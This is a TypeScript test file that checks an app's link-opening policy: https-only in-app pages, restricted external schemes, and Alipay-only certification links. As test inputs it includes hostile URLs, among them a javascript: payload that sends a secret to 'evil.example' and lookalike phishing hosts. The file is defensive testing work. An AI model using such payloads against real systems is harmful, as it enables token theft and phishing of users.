// Every opener of an address goes through the one URL policy: the in-app web page's openers
// (openWebPage, "jumpWeb" links, banners, push type "2") open https only; the system's launcher
// (push type "3" and the like) takes http too; nothing else opens, and a refusal says "链接无效".
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';

import { routePushNotification } from '@/app/push/routing';
import { APP_LINK_TARGETS } from '@/app/registry';
import { installLinkTargets, launchExternalUrl, openAppLink, openCertifyUrl, openWebPage } from '@/core/links/appLinks';
import type { AppNavigator } from '@/core/links/navigator';
import { PushPayload } from '@/core/push/PushPayload';
import { type RecordingToastSink, recordToasts } from '@/core/toast';
import { HomeBanner, openBanner } from '@/discovery/HomeBanner';
import { certifyLauncherSlot } from '@/platform/certify';
import { MemoryCertifyLauncher } from '@/platform/certify/memory';
import { MemoryUrlLauncher, urlLauncherSlot } from '@/platform/webview/urlLauncher';
import { HOSTILE_ADDRESSES } from '@/test/hostileAddresses';
import { IdleNavigator } from '@/test/navigator';

let opened: string[];
let toasts: RecordingToastSink;
let launcher: MemoryUrlLauncher;
const nav: AppNavigator = Object.assign(new IdleNavigator(), {
  push: (path: string, args?: Record<string, unknown>) => void opened.push(`${path} ${String(args?.url)}`),
});
const pushOf = (type: string, url: string) => new PushPayload({ type, url });

beforeEach(() => {
  opened = [];
  toasts = recordToasts();
  installLinkTargets(APP_LINK_TARGETS);
  launcher = new MemoryUrlLauncher();
  urlLauncherSlot.set(launcher);
});
afterEach(() => vi.unstubAllEnvs());

const webPageOpeners: [string, (url: string) => Promise<void>][] = [
  ['openWebPage', async (url) => openWebPage(nav, url)],
  ['a "jumpWeb" link', (url) => openAppLink(nav, `myapp=jumpWeb&webUrl=${url}`)],
  ['a banner link', (url) => openBanner(nav, HomeBanner.fromJson({ link: url, title: '活动' }))],
  ['a push of type "2"', (url) => routePushNotification(nav, async () => undefined, pushOf('2', url))],
];
const externalOpeners: [string, (url: string) => Promise<void>][] = [
  ['launchExternalUrl', (url) => launchExternalUrl(url)],
  ['a push of type "3"', (url) => routePushNotification(nav, async () => undefined, pushOf('3', url))],
];

describe.each(webPageOpeners)('the in-app web page through %s', (_opener, open) => {
  it.each(HOSTILE_ADDRESSES.map((a) => [a.name, a] as const))('%s', async (_name, a) => {
    await open(a.url);
    if (a.webPage) {
      expect(opened).toEqual([`/webview ${new URL(a.url).href}`]);
      expect(toasts.texts).toEqual([]);
    } else {
      expect(opened).toEqual([]);
      expect(toasts.texts).toEqual(['链接无效']);
    }
  });
});

describe.each(externalOpeners)('the system through %s', (_opener, open) => {
  it.each(HOSTILE_ADDRESSES.map((a) => [a.name, a] as const))('%s', async (_name, a) => {
    await open(a.url);
    expect(launcher.launched).toEqual(a.external ? [new URL(a.url).href] : []);
    expect(toasts.texts).toEqual(a.external ? [] : ['链接无效']);
  });

  it('takes the app schemes of the build setting, and no setting allows a script scheme', async () => {
    vi.stubEnv('VITE_EXTERNAL_SCHEMES', 'weixin, javascript,data');
    launcher.openable = () => true;
    for (const url of ['weixin://dl/business', 'javascript:alert(1)', 'data:text/html,x', 'alipays://x']) await open(url);
    expect(launcher.launched).toEqual(['weixin://dl/business']);
  });
});

describe('the certification app', () => {
  let certify: MemoryCertifyLauncher;
  beforeEach(() => {
    certify = new MemoryCertifyLauncher();
    certifyLauncherSlot.set(certify);
  });

  it.each<[string, string, boolean]>([
    ...HOSTILE_ADDRESSES.filter((a) => !a.webPage).map((a): [string, string, boolean] => [a.name, a.url, false]),
    ['its app scheme', 'alipays://platformapi/startapp?appId=20000067&url=https%3A%2F%2Fcertify.alipay.com%2Fx', true],
    ['https on its host', 'https://certify.alipay.com/page?ticket=1', true],
    ['https on its host behind spaces', '  https://render.alipay.com/p/s/x  ', true],
    ['plain http on its host', 'http://certify.alipay.com/page', false],
    ['a host that only ends like its host', 'https://evilalipay.com/page', false],
    ['a host that only starts like its host', 'https://alipay.com.evil.test/page', false],
    ['https elsewhere', 'https://h5.example/a', false],
    ['an Android intent', 'intent://scan/#Intent;scheme=alipays;end', false],
  ])('%s', async (_name, url, opens) => {
    expect(await openCertifyUrl(url)).toBe(opens);
    expect(certify.opened).toEqual(opens ? [new URL(url.trim()).href] : []);
    // The verification page shows its own text when nothing opened.
    expect(toasts.texts).toEqual([]);
  });
});

describe('a refusal', () => {
  afterEach(() => vi.restoreAllMocks());

  it('is logged without the address, which may carry a ticket or a token', async () => {
    const lines: string[] = [];
    vi.spyOn(console, 'debug').mockImplementation((...parts: unknown[]) => void lines.push(parts.map(String).join(' ')));
    await launchExternalUrl('javascript:fetch("//evil.example/?t="+secret)');
    openWebPage(nav, 'http://h5.example/pay?ticket=T-123456');
    expect(lines).toHaveLength(2);
    expect(lines.join('\n')).not.toMatch(/evil|secret|ticket|T-123456|h5\.example/);
  });
});
